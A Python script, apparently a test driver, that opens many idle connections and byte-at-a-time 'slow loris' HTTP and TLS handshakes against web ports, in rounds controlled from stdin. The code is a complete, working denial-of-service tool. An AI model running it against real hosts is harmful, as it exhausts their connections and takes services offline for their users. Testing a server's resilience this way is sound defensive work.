#!/usr/bin/env python3
"""Holds idle and slow ("slow loris") connections to web ports from one
source address, as an attacker would, in rounds that its standard input
commands.

usage: web_attack.py SOURCE HOST PORT[,PORT...] IDLE SLOW INTERVAL LIMIT

Each line "open" on standard input makes IDLE connections that never send
anything and SLOW connections that send the beginning of a request, one
byte every INTERVAL seconds: an HTTP request head, or on a port written
with a trailing "s" the record of a TLS ClientHello. Connections are spread
over the ports in turn; "ready" is printed once every connect was made.
The line "close" closes them all and prints "closed". The end of the input,
or LIMIT seconds in all, closes everything and ends the script.
"""
import resource
import select
import socket
import sys
import time

HTTP_HEAD = b"GET / HTTP/1.1\r\nHost: pbx\r\nX-Padding: " + b"a" * 4096
# A handshake record announcing 4,000 bytes, of which few ever come.
TLS_RECORD = b"\x16\x03\x01\x0f\xa0\x01\x00\x0f\x9c\x03\x01" + b"\x00" * 4000


def connect(source, host, port):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    s.bind((source, 0))
    s.setblocking(False)
    s.connect_ex((host, port))
    return s


def main():
    source, host = sys.argv[1], sys.argv[2]
    ports = [(int(p.rstrip("s")), p.endswith("s")) for p in sys.argv[3].split(",")]
    idle, slow = int(sys.argv[4]), int(sys.argv[5])
    interval, limit = float(sys.argv[6]), float(sys.argv[7])
    _, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))

    held = []
    slow_ones = []
    sent = 0
    end = time.monotonic() + limit
    while time.monotonic() < end:
        ready, _, _ = select.select([sys.stdin], [], [], interval)
        if ready:
            command = sys.stdin.readline().strip()
            if command == "open":
                held = [connect(source, host, ports[i % len(ports)][0]) for i in range(idle)]
                slow_ones = [(connect(source, host, ports[i % len(ports)][0]), ports[i % len(ports)][1])
                             for i in range(slow)]
                sent = 0
                print("ready", flush=True)
            elif command == "close" or not command:
                for s in held + [s for s, _ in slow_ones]:
                    s.close()
                held, slow_ones = [], []
                if not command:
                    break
                print("closed", flush=True)
        for s, secure in slow_ones:
            text = TLS_RECORD if secure else HTTP_HEAD
            try:
                s.send(text[sent:sent + 1])
            except OSError:
                pass
        sent = min(sent + 1, 4000)
    for s in held + [s for s, _ in slow_ones]:
        s.close()


if __name__ == "__main__":
    main()
